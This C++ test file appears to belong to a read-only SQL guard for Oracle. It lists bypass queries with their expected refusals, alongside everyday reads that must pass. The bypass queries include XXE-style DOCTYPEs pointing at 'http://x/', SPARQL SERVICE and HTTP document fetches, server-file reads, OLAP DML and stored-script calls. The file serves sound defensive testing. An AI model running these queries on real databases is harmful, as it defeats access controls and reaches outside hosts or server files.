// The database's own packages and the XML columns a query reads: calls into the supplied namespaces that
// could reach outside, read a server file, run statement text or change what no rollback undoes, and XML
// parsed from text the statement builds, each with its refusal; and everyday reads that must pass beside
// them (Fusion's and a customer's packages, the read-only members, dictionary views, XML columns).
#pragma once
#include <string>
#include <string_view>
#include <vector>

#include "corpus_cases.hpp"

namespace qv::test {

inline std::vector<BypassAttempt> supplied_call_attempts() {
    const auto acts = [](std::string_view name) {
        return only_select_refusal(std::string(name) + std::string(mcp::text::kActsOutside));
    };
    const auto unlisted = [](std::string_view name) {
        return only_select_refusal(mcp::text::not_read_only_member(name));
    };
    const auto built = [](std::string_view parser, std::string_view how) {
        return only_select_refusal(mcp::text::parses_built_text(parser, how));
    };
    // a date format's quoted text and a month's name put "<!DOCTYPE" together: "<!D" OCT "YPE …"
    const std::string month_doctype = "to_char(date '2020-10-01', '\"<!D\"MON\"YPE r SYSTEM \"\"http://x/\"\"><r/>\"')";
    return {
        // formatters that assemble a document type from their arguments
        {"select xmltype(utl_lms.format_message('<!DO%sTYPE r SYSTEM \"http://x/\"><r/>', 'C')) from dual",
         unlisted("UTL_LMS.FORMAT_MESSAGE")},
        {"select \"SYS\".\"UTL_LMS\".\"FORMAT_MESSAGE\"('%s', 'x') from dual", unlisted("UTL_LMS.FORMAT_MESSAGE")},
        {"select xmltype(apex_string.format('<!DO%0TYPE r SYSTEM \"http://x/\"><r/>', 'C')) from dual",
         unlisted("APEX_STRING.FORMAT")},
        {"select c##x.\"APEX_STRING\".format('%0', 'x') from dual", unlisted("APEX_STRING.FORMAT")},
        {"select apex_240100.apex_string.join(apex_t_varchar2('<!DO', 'CTYPE'), '') from dual",
         unlisted("APEX_STRING.JOIN")},
        {"select xmltype(" + month_doctype + ") from dual", built("XMLTYPE", "TO_CHAR")},
        {"select xmlparse(document " + month_doctype + ") from dual", built("XMLPARSE", "TO_CHAR")},
        // XML parsers and readers of other names: Spatial's GML and KML readers, metadata conversion, the
        // former names of the XML packages
        {"select sdo_util.from_gmlgeometry('<gml:Point srsName=\"http://x/\"/>') from dual",
         unlisted("SDO_UTIL.FROM_GMLGEOMETRY")},
        {"select sdo_util.from_gml311geometry(t.c) from t", unlisted("SDO_UTIL.FROM_GML311GEOMETRY")},
        {"select mdsys.sdo_util.from_kmlgeometry('<Point/>') from dual", unlisted("SDO_UTIL.FROM_KMLGEOMETRY")},
        {"select dbms_metadata.convert(xmltype(t.c), 'DDL') from t", unlisted("DBMS_METADATA.CONVERT")},
        {"select dbms_metadata.get_ddl('TABLE', 'T', null, null, null, 'http://x/s.xsl') from dual",
         unlisted("DBMS_METADATA.GET_DDL given more than NULL or a name, or a transform but DDL")},
        {"select xmldom.getnodename(xmldom.makenode(xmldom.newdomdocument(t.c))) from t",
         unlisted("XMLDOM.GETNODENAME")},
        {"select xslprocessor.valueof(x, '/r') from t", acts("XSLPROCESSOR")},
        {"select xmlparser.parse('http://x/r.xml') from dual", acts("XMLPARSER")},
        // statement text through other members of DBMS_XPLAN
        {"select * from table(dbms_xplan.build_plan_xml(filter_preds => '1=1 and x is not null'))",
         unlisted("DBMS_XPLAN.BUILD_PLAN_XML")},
        {"select dbms_xplan.diff_plan('select 1 from dual', 'select 2 from dual') from dual",
         unlisted("DBMS_XPLAN.DIFF_PLAN")},
        {"select * from table(sys.dbms_xplan.display_awr('an05xyz'))", unlisted("DBMS_XPLAN.DISPLAY_AWR")},
        // OLAP DML
        {"select * from table(olap_table('aw1 duration session', 'x', 'dml', 'limit t to all'))", acts("OLAP_TABLE")},
        {"select olap_condition(r, 'x') from t", acts("OLAP_CONDITION")},
        {"select olap_expression_text(r, 'x') from t", acts("OLAP_EXPRESSION_TEXT")},
        {"select sys.olap_expression(r, 'x') from t", acts("OLAP_EXPRESSION")},
        {"select dbms_aw_xml.execute('<Build/>') from dual", unlisted("DBMS_AW_XML.EXECUTE")},
        // RDF: a SERVICE clause queries any endpoint
        {"select s from table(sem_match('select ?s where { service <http://x/sparql> { ?s ?p ?o } }', "
         "sem_models('m'), null, null, null))",
         acts("SEM_MATCH")},
        {"select sem_apis.get_model_id('m') from dual", unlisted("SEM_APIS.GET_MODEL_ID")},
        // stored Python and R scripts
        {"select * from table(pyqEval(null, 'xml', 'fetch_url'))", acts("PYQEVAL")},
        {"select * from table(sys.pyqTableEval(cursor(select 1 from dual), null, 'xml', 's'))", acts("PYQTABLEEVAL")},
        {"select * from table(rqEval(null, 'select 1 a from dual', 's'))", acts("RQEVAL")},
        {"select * from table(rqsys.rqTableEval2(null, null, 'xml', 's'))", acts("RQTABLEEVAL2")},
        // Multimedia's document sources: a server file or a URL
        {"select ordsys.orddoc.init('HTTP', 'http://x/', 'a.pdf').getcontentlength() from dual", acts("ORDDOC")},
        {"select ordimage.init('FILE', 'DATA_PUMP_DIR', 'x.jpg') from dual", acts("ORDIMAGE")},
        {"select \"ORDSYS\".\"ORDSOURCE\"(null, 'FILE', 'D', 'x', null, 0) from dual", acts("ORDSOURCE")},
        // what no rollback undoes: workload snapshots, profilers, SODA collections, workflows, XA
        {"select dbms_workload_repository.create_snapshot() from dual",
         unlisted("DBMS_WORKLOAD_REPOSITORY.CREATE_SNAPSHOT")},
        {"select dbms_profiler.start_profiler('run') from dual", unlisted("DBMS_PROFILER.START_PROFILER")},
        {"select dbms_soda.create_collection('c') from dual", unlisted("DBMS_SODA.CREATE_COLLECTION")},
        {"select apex_workflow.start_workflow(p_static_id => 'w') from dual", unlisted("APEX_WORKFLOW.START_WORKFLOW")},
        {"select dbms_xa.xa_start(dbms_xa_xid(1), dbms_xa.tmnoflags) from dual", unlisted("DBMS_XA.XA_START")},
        // other members of packages with read-only ones, the web toolkit, Text, the XML DB repository
        {"select sys.dbms_lob.fileexists(t.f) from t", unlisted("DBMS_LOB.FILEEXISTS")},
        {"select * from t, table(apex_data_parser.parse(p_content => t.b, p_store_profile_to_collection => 'P'))",
         unlisted("APEX_DATA_PARSER.PARSE storing its profile")},
        {"select * from t, table(apex_data_parser.parse(t.b, 'x.csv', null, null, 'Y'))",
         unlisted("APEX_DATA_PARSER.PARSE storing its profile")},
        {"select dbms_random.value, dbms_output.put_line('x') from dual", unlisted("DBMS_OUTPUT.PUT_LINE")},
        {"select utl_url.escape('http://x/') from dual", unlisted("UTL_URL.ESCAPE")},
        {"select htf.anchor('http://x/', 'x') from dual", unlisted("HTF.ANCHOR")},
        {"select ctx_query.count_hits('idx', 'x', 1) from dual", unlisted("CTX_QUERY.COUNT_HITS")},
        {"select xdb.dbms_xdb_repos.existsresource('/x') from dual", acts("DBMS_XDB_REPOS")},
        {"select sys.my_function(1) from dual", unlisted("SYS.MY_FUNCTION")},
        // a column the statement computes is no table's column: its text is the statement's own
        {"with q as (select " + month_doctype + " s from dual) select xmltype(q.s) from q",
         built("XMLTYPE", "TO_CHAR")},
        {"with q as (select " + month_doctype + " s from dual) select xmltype(z.s) from q z",
         built("XMLTYPE", "TO_CHAR")},
        {"with q (s) as (select " + month_doctype + " from dual) select xmltype(s) from q",
         built("XMLTYPE", "TO_CHAR")},
        {"select xmltype(s) from (select " + month_doctype + " s from dual)", built("XMLTYPE", "TO_CHAR")},
        {"select xmltype(v.s) from (select '<!' s from dual) v", built("XMLTYPE", "`<!`")},
        {"select xmltype(s) from (select '<!' s from dual)", built("XMLTYPE", "`<!`")},
        {"select xmltype(\"S\") from (select '<!' \"S\" from dual)", built("XMLTYPE", "`<!`")},
        {"select xmltype(x.s) from xmltable('codepoints-to-string((60,33,68,79,67,84,89,80,69))' "
         "columns s varchar2(99) path '.') x",
         built("XMLTYPE", "XMLTABLE")},
        {"select xmltype(s) from xmltable('x' columns n for ordinality, s varchar2(99) path 'y')",
         built("XMLTYPE", "XMLTABLE")},
        {"select xmltype(column_value) from table(sys.odcivarchar2list('<!' || 'x'))", built("XMLTYPE", "||")},
        {"select xmltype(c) from (select c from t union all select " + month_doctype + " from dual) v",
         built("XMLTYPE", "TO_CHAR")},
        {"select xmltype(c) from t, (select c from t union all select " + month_doctype + " from dual)",
         built("XMLTYPE", "TO_CHAR")},
        {"select xmltype(objectname) from table(odciobjectlist(odciobject('x', '<!' || 'x')))", built("XMLTYPE", "||")},
        {"select xmltype(c) from t model dimension by (id) measures (c) rules (c[1] = " + month_doctype + ")",
         built("XMLTYPE", "TO_CHAR")},
        {"select xmltype(t.v) from t unpivot (v for k in (a, b)) where t.a = '<!'", built("XMLTYPE", "`<!`")},
        {"select xmlparse(content q'[<!]' || t.c) from t", built("XMLPARSE", "||")},
        // XQuery's import of a module loads another document
        {"select xmlquery('import module namespace m = \"urn:m\" at \"http://x/m.xq\"; m:f()' returning content) "
         "from dual",
         only_select_refusal(mcp::text::loads_document("XMLQUERY", "import"))},
    };
}

// Everyday reads, each passed on as it stands.
inline std::vector<std::string> everyday_reads() {
    return {
        // the application's own packages, with and without their schema
        "select fnd_profile.value('GL_SET_OF_BKS_ID') sob, fnd_global.user_id from dual",
        "select xla_oa_functions_pkg.get_ccid_description(1, 2) from dual",
        "select xx_pkg.fn(t.a), apps.xx_util_pkg.get_name(p.party_id) from t, hz_parties p",
        "select gl_flexfields_pkg.get_concat_description(c.chart_of_accounts_id, c.code_combination_id) "
        "from gl_code_combinations c",
        // the read-only members of the supplied packages, with or without schema or quotes
        "select dbms_lob.getlength(t.c), dbms_lob.substr(t.c, 4000, 1), sys.dbms_lob.instr(t.c, 'x') from t",
        "select dbms_random.value, dbms_random.value(1, 10), dbms_utility.get_hash_value(t.a, 1, 1024) from t",
        "select utl_raw.cast_to_varchar2(dbms_lob.substr(t.b, 2000, 1)), utl_encode.base64_encode(t.r) from t",
        "select \"UTL_MATCH\".\"JARO_WINKLER_SIMILARITY\"(a.name, b.name) from a, b",
        "select * from table(sys.odcivarchar2list('a', 'b')), table(\"SYS\".\"ODCINUMBERLIST\"(1, 2))",
        "select * from table(sys.dbms_xplan.display_cursor(format => 'ALLSTATS LAST'))",
        "select p.col001 from t, table(apex_data_parser.parse(t.b, 'x.csv', p_xlsx_sheet_name => 'S')) p",
        // dictionary views and the tables the supplied schemas own, read as tables
        "select owner, object_name from sys.dba_objects where owner = 'SYS'",
        "select * from apex_240100.apex_applications a, apex_application_items i",
        "select idx_name from ctxsys.ctx_indexes, ctx_user_indexes",
        "select sid, serial# from v$session where username = user",
        "select count(*) from dba_hist_snapshot, sys.dual, mdsys.sdo_coord_ref_sys",
        "select o.ord_id, o.sem_code, t.geom.sdo_gtype from ord_headers o, t",
        // XML columns: two readers over one column, XMLTABLE beside joins, aggregates and substitutions, a
        // literal "IMPORT", the EXTRACT of a date's field
        "select h.ae_header_id, extractvalue(xmltype(h.payload), '/r/a') a, extractvalue(xmltype(h.payload), "
        "'/r/b') b from xla_ae_headers h",
        "select extractvalue(xmltype(payload), '/r/a'), extractvalue(xmltype(payload), '/r/b') from xx_messages "
        "where status = 'IMPORT'",
        "select x.a || '-' || x.b, replace(x.c, ',', ';') from t, xmltable('/r' passing xmltype(t.col) columns "
        "a varchar2(9) path 'a', b varchar2(9) path 'b', c varchar2(99) path 'c') x",
        "select t.id, listagg(x.v, ',') within group (order by x.v) from t, xmltable('/r/v' passing "
        "xmltype(t.col) columns v varchar2(9) path '.') x group by t.id",
        "select extractvalue(xmltype(t.c), '/r') || chr(10), t.src from t where t.src in ('IMPORT', 'EXPORT')",
        "select extract(year from t.creation_date) y, x.a from t, xmltable('/r' passing xmltype(to_clob(t.c)) "
        "columns a varchar2(9) path 'a') x",
        "select xmltype(t.b, nls_charset_id('AL32UTF8')).extract('/r/a/text()').getstringval() || '!' from t",
        "select xmltype(:doc).extract('/r/a/text()').getstringval() || '!' from dual",
        "select xmlparse(document t.c wellformed), to_char(t.d, '\"Q\"Q YYYY') from t",
        "with p as (select id from t) select extractvalue(xmltype(t.c), '/r') || p.id from t, p where p.id = t.id",
        "select sys.xmltype.createxml(t.c).getclobval() from t",
    };
}

}  // namespace qv::test
